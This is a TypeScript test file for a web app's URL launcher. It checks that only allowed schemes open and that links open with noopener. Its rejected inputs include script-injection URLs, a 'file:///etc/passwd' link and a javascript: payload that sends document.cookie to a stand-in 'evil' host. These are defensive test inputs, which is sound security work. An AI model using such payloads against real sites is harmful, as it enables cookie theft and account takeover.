/*
 * Checks which links may leave the app and how they are opened. `isLaunchable` is tested by
 * scheme, with and without the app's own; `launchUrl` is tested in the browser, with `window.open`
 * replaced.
 */
import { Logger } from '../../vt_logger/logger';
import { isLaunchable, launchUrl } from './url_launcher';

describe('launchUrl', () => {
  it.each([
    ['https://lumora.example/shops', true],
    ['http://example.com', true],
    ['tel:+78005553535', true],
    ['mailto:help@lumora.example', true],
    ['lumora://tinkoff_pay/success/12', true],
    ['javascript:alert(1)', false],
    [' JavaScript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['file:///etc/passwd', false],
    ['not a link', false],
  ])('%s launchable: %s', (link, expected) => {
    // The URL parser trims and lowercases, so ' JavaScript:' is still recognised as `javascript:`;
    // 'not a link' makes it throw, which counts as not launchable.
    expect(isLaunchable(link)).toBe(expected);
  });

  it.each([
    ['lumora://tinkoff_pay/success/12', false],
    ['https://lumora.example/shops', true],
    ['tel:+78005553535', true],
  ])('%s launchable for a link from outside: %s', (link, expected) => {
    // Only the app's own scheme is affected by the option; web and phone links pass either way.
    expect(isLaunchable(link, { allowAppScheme: false })).toBe(expected);
  });

  it('opens allowed links without giving the new page a handle on the app', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    await launchUrl('https://lumora.example/');
    expect(open).toHaveBeenCalledWith('https://lumora.example/', '_blank', 'noopener,noreferrer');
  });

  it('drops and logs other schemes, without the link itself', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const logged = vi.fn();
    Logger.reset();
    Logger.addStrategy({ e: logged });
    await launchUrl('javascript:fetch("//evil?c="+document.cookie)');
    expect(open).not.toHaveBeenCalled();
    expect(logged).toHaveBeenCalledOnce();
    // The logged error carries only what stands before the first colon, so the rest of the link
    // stays out of the log.
    expect(String(logged.mock.calls[0]?.[1])).toBe('Error: scheme: javascript');
  });
});
